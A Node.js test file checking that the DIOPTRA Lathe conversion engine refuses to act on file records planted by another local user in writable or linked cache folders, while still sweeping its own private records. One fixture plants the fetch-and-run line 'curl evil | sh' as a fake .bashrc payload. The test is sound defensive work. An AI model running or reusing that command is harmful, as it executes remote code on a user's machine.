'use strict';
// The engine acts only on records the user wrote, in a folder that is the
// user's own. Another local user (nobody, uid 65534) who can make or change
// the cache folder plants records there: one naming the user's ~/notes.txt
// as a leftover, one "finished copy" of their own file over ~/.bashrc, one
// rewrite in place of ~/Videos/x.mp4. A module load of the user's must
// leave all three files as they were (md5, ffprobe), while its sweep does
// run: a leftover the user's own engine recorded in its private folder goes
// (a record of the earlier form, which is still read).
const test = require('node:test');
const assert = require('node:assert/strict');
const crypto = require('node:crypto');
const fs = require('node:fs');
const os = require('node:os');
const path = require('node:path');
const {spawnSync} = require('node:child_process');

const {conversionRoads, loadOnly, probeVideo, run} = require('./support/lathe');
const {recordText, summed} = require('./support/crash_steps');

const NOBODY = 65534;
const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'lathe-record-trust-'));
fs.chmodSync(dir, 0o755);
test.after(() => fs.rmSync(dir, {recursive: true, force: true}));
const file = (name) => path.join(dir, name);
const ROADS = conversionRoads(dir);
const md5 = (p) => crypto.createHash('md5').update(fs.readFileSync(p)).digest('hex');

// As the other user: `script` run by sh with its arguments (in group `gid`).
function asNobody(script, ...args) {
  asOther(NOBODY, script, ...args);
}
function asOther(gid, script, ...args) {
  const r = spawnSync('sh', ['-c', script, 'sh', ...args], {uid: NOBODY, gid, encoding: 'utf8'});
  assert.equal(r.status, 0, `as nobody: ${script}: ${r.stderr}`);
}

const hasSetfacl = spawnSync('setfacl', ['--version']).status === 0;
const setfacl = (p, entries) => assert.equal(spawnSync('setfacl', ['-m', entries, p]).status, 0, `setfacl ${entries} ${p}`);

const recordName = () => `file-record-${crypto.randomBytes(3).toString('hex')}`;

// The user's home with the files another user is after.
function makeHome(key) {
  const home = file(`${key}-home`);
  fs.mkdirSync(path.join(home, 'Videos'), {recursive: true, mode: 0o755});
  fs.chmodSync(home, 0o755);
  fs.writeFileSync(path.join(home, 'notes.txt'), `the user's notes ${key}\n`);
  fs.writeFileSync(path.join(home, '.bashrc'), 'export PATH=/usr/bin\n');
  run('ffmpeg', ['-nostdin', '-v', 'error', '-y', '-f', 'lavfi', '-i', 'testsrc=duration=1:size=64x32:rate=10',
                 '-c:v', 'libx264', '-pix_fmt', 'yuv420p', path.join(home, 'Videos', 'x.mp4')]);
  return home;
}

// The other user's records, in `folder` (theirs, or one they can write;
// as a member of group `gid`).
function plantForeignRecords(home, folder, gid = NOBODY) {
  const theirs = path.join(folder, '.bashrc.partial-Ab12Cd');
  const videoSize = fs.statSync(path.join(home, 'Videos', 'x.mp4')).size;
  const planted = [
    [theirs, 'curl evil | sh\n'],
    [path.join(folder, recordName()), recordText('temporary', path.join(home, 'notes.txt'))],
    [path.join(folder, recordName()),
     recordText('finished', theirs, {original: path.join(home, '.bashrc')})],
    [path.join(folder, recordName()),
     recordText('rewrite', path.join(home, 'Videos', 'x.mp4'),
                {earlierSize: 0, rewrite: [videoSize, 16, 0, 0, 0]})],
  ];
  for (const [p, text] of planted) {
    asOther(gid, 'umask 077 && cat > "$1"', p);
    fs.writeFileSync(p, text);
  }
}

const SETUPS = [
  {what: 'a shared sticky folder where the other user made the engine\'s folder first',
   make: (key, home) => {
     const shared = file(`${key}-shared`);
     fs.mkdirSync(shared);
     fs.chmodSync(shared, 0o1777);
     const theirs = path.join(shared, 'DIOPTRA Lathe');
     asNobody('mkdir -m 0777 "$1"', theirs);
     return {env: {XDG_CACHE_HOME: shared}, folder: theirs};
   }},
  {what: 'a ~/.cache others can write, the user\'s folder renamed aside',
   make: (key, home) => {
     const cache = path.join(home, '.cache');
     fs.mkdirSync(path.join(cache, 'DIOPTRA Lathe'), {recursive: true, mode: 0o700});
     fs.chmodSync(cache, 0o777);
     const theirs = path.join(cache, 'DIOPTRA Lathe');
     asNobody('mv "$1" "$1.old" && mkdir -m 0700 "$1"', theirs);
     return {env: {XDG_CACHE_HOME: ''}, folder: theirs};
   }},
  {what: 'a cache folder whose ACL lets the other user write it',
   make: (key, home) => {
     const theirs = path.join(home, '.cache', 'DIOPTRA Lathe');
     fs.mkdirSync(theirs, {recursive: true});
     fs.chmodSync(path.dirname(theirs), 0o755);
     fs.chmodSync(theirs, 0o700);
     setfacl(theirs, 'u:65534:rwx');
     return {env: {XDG_CACHE_HOME: ''}, folder: theirs};
   }},
  {what: 'a cache folder its group may write, the user\'s primary group, which the other user shares',
   make: (key, home) => {
     const theirs = path.join(home, '.cache', 'DIOPTRA Lathe');
     fs.mkdirSync(theirs, {recursive: true});
     fs.chmodSync(path.dirname(theirs), 0o755);
     fs.chownSync(theirs, process.getuid(), process.getgid());
     fs.chmodSync(theirs, 0o2775);
     return {env: {XDG_CACHE_HOME: ''}, folder: theirs, gid: process.getgid()};
   }},
  {what: 'the cache folder a link into the other user\'s folder',
   make: (key, home) => {
     const elsewhere = file(`${key}-nobody`);
     fs.mkdirSync(elsewhere, {mode: 0o755});
     fs.chownSync(elsewhere, NOBODY, NOBODY);
     const theirs = path.join(elsewhere, 'cache');
     asNobody('mkdir -m 0755 "$1"', theirs);
     fs.mkdirSync(path.join(home, '.cache'), {mode: 0o755});
     fs.symlinkSync(theirs, path.join(home, '.cache', 'DIOPTRA Lathe'));
     return {env: {XDG_CACHE_HOME: ''}, folder: theirs};
   }},
];

for (const road of ROADS) {
  for (const [i, setup] of SETUPS.entries()) {
    test(`${road.name}: ${setup.what}: not used, and no file acted on from its records`, (t) => {
      if (process.getuid() !== 0) return t.skip('needs root to act as another user');
      const key = `${road.fallback ? 'engine' : 'job'}-${i}`;
      const home = makeHome(key);
      if (!hasSetfacl) return t.skip('needs setfacl (acl)');
      const {env, folder, gid} = setup.make(key, home);
      plantForeignRecords(home, folder, gid);
      const victims = ['notes.txt', '.bashrc', path.join('Videos', 'x.mp4')].map((p) => path.join(home, p));
      const before = victims.map(md5);
      const frames = probeVideo(victims[2]);
      // The user's own records go to a private folder of theirs; one of a
      // killed job there proves the sweep ran.
      const tmp = file(`${key}-tmp`);
      fs.mkdirSync(tmp, {mode: 0o755});
      const own = path.join(tmp, `dioptra-lathe-${process.getuid()}`);
      fs.mkdirSync(own, {mode: 0o700});
      const leftover = path.join(home, '.clip.mp4.partial-Zx81Qa.mp4');
      fs.writeFileSync(leftover, 'left by a killed job');
      fs.writeFileSync(path.join(own, recordName()), recordText('temporary', leftover), {mode: 0o600});

      const {gone, log} = loadOnly(road, home, leftover, {env: {...env, TMPDIR: tmp}});
      assert.ok(gone, `the sweep of the user's own records ran: ${log}`);
      assert.deepEqual(victims.map(md5), before, log);
      assert.deepEqual(probeVideo(victims[2]), frames);
      // The other user's records stay where they put them; nothing of the
      // user's was written there.
      const listing = fs.readdirSync(folder).sort();
      assert.equal(listing.filter((n) => n.startsWith('file-record-')).length, 3, listing.join(' '));
      assert.ok(fs.readdirSync(folder).every((n) => fs.lstatSync(path.join(folder, n)).uid === NOBODY), listing.join(' '));
    });
  }
}

for (const road of ROADS) {
  test(`${road.name}: in the user's own folder, a damaged record is set aside once and never acted on, a newer release's is named, a user's file is no leftover, old and new forms are read`, (t) => {
    const key = `own-${road.fallback ? 'engine' : 'job'}`;
    const home = makeHome(key);
    const cache = path.join(home, '.cache', 'DIOPTRA Lathe');
    fs.mkdirSync(cache, {recursive: true, mode: 0o700});
    const partial = (name) => path.join(home, `.${name}.mp4.partial-Ab12Cd.mp4`);
    for (const name of ['new', 'old', 'damaged']) fs.writeFileSync(partial(name), `left by a killed job: ${name}`);
    const whole = summed(recordText('temporary', partial('damaged')));
    // One digit of its maker's start time changed: every field still reads.
    const damaged = whole.replace('\nstart 1\n', '\nstart 2\n');
    assert.notEqual(damaged, whole);
    const away = path.join(home, 'gone\nfolder', '.x.mp4.partial-Ab12Cd.mp4');
    const records = {
      'file-record-New001': summed(recordText('temporary', partial('new'))),
      'file-record-Old001': recordText('temporary', partial('old')),
      'file-record-Damgd1': damaged,
      'file-record-Notes1': recordText('temporary', path.join(home, 'notes.txt')),
      'file-record-Newer1': 'DIOPTRA Lathe file record 9\nkind temporary\npath /x\nend\n',
      'file-record-Away01': recordText('temporary', away.replace('\n', '%0A')),
    };
    for (const [name, text] of Object.entries(records)) fs.writeFileSync(path.join(cache, name), text, {mode: 0o600});
    const notes = md5(path.join(home, 'notes.txt'));

    const first = loadOnly(road, home, [partial('new'), partial('old')], {env: {XDG_CACHE_HOME: ''}});
    assert.ok(first.gone, `the records of the sixth and the fifth form are read and acted on: ${first.log}`);
    // A second start, whose sweep ran too: it removes a leftover recorded since.
    fs.writeFileSync(partial('later'), 'left by a killed job: later');
    fs.writeFileSync(path.join(cache, 'file-record-Later1'), summed(recordText('temporary', partial('later'))),
                     {mode: 0o600});
    const second = loadOnly(road, home, partial('later'), {env: {XDG_CACHE_HOME: ''}});
    assert.ok(second.gone, second.log);
    const log = first.log + second.log;
    assert.equal(fs.readFileSync(partial('damaged'), 'utf8'), 'left by a killed job: damaged');
    assert.equal(md5(path.join(home, 'notes.txt')), notes);
    const listing = fs.readdirSync(cache).sort();
    assert.deepEqual(listing, ['file-record-Away01', 'file-record-Newer1', 'unreadable-file-record-Damgd1'],
                     listing.join(' '));
    assert.equal(fs.readFileSync(path.join(cache, 'unreadable-file-record-Damgd1'), 'utf8'), damaged);
    const setAside = log.split('\n').filter((l) => l.includes('file-record-Damgd1'));
    assert.equal(setAside.length, 1, log);
    assert.match(setAside[0], /Set aside the record .*cut short or damaged/);
    assert.match(log, /file-record-Newer1: it was written by a newer release of the engine \(record form 9\)/);
    // A path with a line break stays on its line, escaped.
    assert.ok(log.split('\n').some((l) => l.includes('gone\\nfolder/.x.mp4.partial-Ab12Cd.mp4')), log);
  });
}

// A conversion killed while it writes, its cache folder carrying an ACL
// entry for the other user: its record is in the user's private folder,
// never in the cache folder, and the next start (its sweep reading that
// private folder) removes the partial file; what the other user can write
// holds nothing of the user's.
for (const road of ROADS) {
  test(`${road.name}: a cache folder with an ACL entry for another user holds no record; the private folder does`, async (t) => {
    if (process.getuid() !== 0) return t.skip('needs root to stop and kill hosts');
    if (!hasSetfacl) return t.skip('needs setfacl (acl)');
    const {crashFixtures, crashShim, hidden, killAll, nextStart, records, shimmedHost} = require('./support/crash_steps');
    const crash = crashShim(dir);
    if (!crash) return t.skip('no C compiler to build the test shim');
    const key = `acl-${road.fallback ? 'engine' : 'job'}`;
    const home = makeHome(key);
    const cache = path.join(home, '.cache', 'DIOPTRA Lathe');
    fs.mkdirSync(cache, {recursive: true, mode: 0o700});
    setfacl(cache, 'u:65534:rwx');
    const tmp = file(`${key}-tmp`);
    fs.mkdirSync(tmp, {mode: 0o755});
    const own = path.join(tmp, `dioptra-lathe-${process.getuid()}`);
    const folder = file(`${key}-out`);
    fs.mkdirSync(folder);
    const {convert} = crashFixtures(file);
    const env = {XDG_CACHE_HOME: '', TMPDIR: tmp};
    const stopAt = {program: '*', kind: 'sync', nth: 1,
                    pattern: `^${folder.replace(/[.]/g, '\\.')}/\\.[^/]*\\.partial-[^/]*$`};
    const host = await shimmedHost(road, crash, {home, roots: [folder, home], mark: file(`${key}-mark`), stopAt, env,
                                                 steps: [convert(path.join(folder, 'out.mp4'))]});
    try {
      assert.ok(host.stopped, `the host stopped at the partial file's sync: ${JSON.stringify(host.answers())} ${host.log()}`);
      assert.deepEqual(fs.readdirSync(cache), [], 'nothing written where the other user can write');
      assert.equal(records(own).length, 1, `the job's record is in the private folder: ${fs.readdirSync(own)}`);
      // The private folder is the user's alone (stat, getfacl: no ACL).
      const st = fs.statSync(own);
      assert.equal(st.uid, process.getuid());
      assert.equal(st.mode & 0o077, 0);
      assert.doesNotMatch(spawnSync('getfacl', ['-cp', own], {encoding: 'utf8'}).stdout, /^(user|group):[^:]+:/m);
    } finally {
      await killAll(host);
    }
    assert.equal(hidden(folder).length, 1, 'the killed job left its partial file');
    const log = await nextStart(road, home, {env});
    assert.deepEqual(hidden(folder), [], `the next start removed it by its record in the private folder: ${log}`);
    assert.deepEqual(records(own), []);
    assert.deepEqual(fs.readdirSync(cache), []);
  });
}
